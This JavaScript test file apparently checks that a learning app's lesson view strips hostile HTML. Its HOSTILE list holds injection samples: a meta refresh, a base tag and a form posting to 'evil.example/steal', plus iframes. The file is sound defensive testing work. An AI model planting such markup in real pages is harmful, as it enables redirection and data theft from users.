import assert from 'node:assert/strict';
import { after, test } from 'node:test';
import { appOrigin, goInside, makeHome, RunningApp, waitFor } from './harness.mjs';

// Lesson markup that would act on the page around the lesson if the engine were given it
// as is: the rows where the web view's own behaviour matters.
const HOSTILE = [
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=/login?refreshed">'],
  ['a base address', '<base href="https://evil.example/">'],
  ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button type="submit">Send</button></form>'],
  ['frames', '<iframe srcdoc="<p>framed</p>"></iframe><iframe src="about:blank"></iframe>'],
];

let app;
after(async () => {
  await app?.end();
});

function putLesson(session, lesson) {
  return session.executeAsync(
    `const done = arguments[arguments.length - 1];
     const o = indexedDB.open('LearningAppDB');
     o.onerror = () => done(String(o.error));
     o.onsuccess = () => { const t = o.result.transaction('lessons', 'readwrite'); t.objectStore('lessons').put(arguments[0]); t.oncomplete = () => { o.result.close(); done('ok'); }; t.onerror = () => done(String(t.error)); };`,
    [lesson],
  );
}

test('hostile lesson markup stays inside the lesson in the real web view', async () => {
  app = await RunningApp.launch(makeHome());
  const { session } = app;
  await waitFor(async () => (await session.currentUrl()) === `${appOrigin}/login`, { what: 'the sign-in page' });
  // The lesson page reads only the local store; a token with its account passes the guard.
  await session.executeAsync('const done = arguments[0]; localStorage.setItem("auth_account", "1"); window.__QUILLORN_HOST__.sessionToken.set("local-only").then(() => done(true));');
  // Opening the portal once creates the database.
  await goInside(session, '/courses/c1/lessons/none');
  await waitFor(() => session.execute('return document.querySelector("main .lesson-view__title")?.textContent === "Lesson"'), { what: 'the empty lesson page' });
  await session.execute('window.sameDocument = true');

  for (const [index, [situation, markup]] of HOSTILE.entries()) {
    const id = `hostile-${index}`;
    assert.equal(await putLesson(session, { id, courseId: 'c1', order: index, title: situation, content: `<p>Before</p>${markup}<p>After ${index}</p>`, mediaUrls: [], downloadedAt: 0 }), 'ok');
    const path = `/courses/c1/lessons/${id}`;
    await goInside(session, path);
    await waitFor(() => session.execute('return document.querySelector("main .lesson-content")?.textContent.includes(arguments[0])', [`After ${index}`]), { what: `the lesson with ${situation}` });

    const found = await session.execute('return document.querySelector("main .lesson-content").querySelectorAll("meta, base, form, input, button, iframe, frame").length');
    assert.equal(found, 0, situation);
    // The page still moves within itself, at its own address, in the same document.
    await goInside(session, '/progress');
    await waitFor(async () => (await session.currentUrl()) === `${appOrigin}/progress`, { what: `the progress page after ${situation}` });
    await session.execute('history.back()');
    await waitFor(async () => (await session.currentUrl()) === `${appOrigin}${path}`, { what: `the lesson again after ${situation}` });
    await waitFor(() => session.execute('return document.querySelector("main .lesson-content")?.textContent.includes(arguments[0])', [`After ${index}`]), { what: `the lesson shown again after ${situation}` });
    assert.equal(await session.execute('return document.baseURI'), `${appOrigin}${path}`, situation);
    assert.equal(await session.execute('return window.sameDocument === true'), true, `${situation}: the page was replaced`);
    assert.equal(await session.execute('return document.querySelectorAll("iframe, frame").length'), 0, situation);
  }
  assert.equal(await session.execute('return document.querySelector("main .lesson-view__title").textContent'), HOSTILE.at(-1)[0]);
  await app.screenshot('lesson-markup-after-hostile-rows');
  assert.equal(await app.close(), 0);
  app = undefined;
});
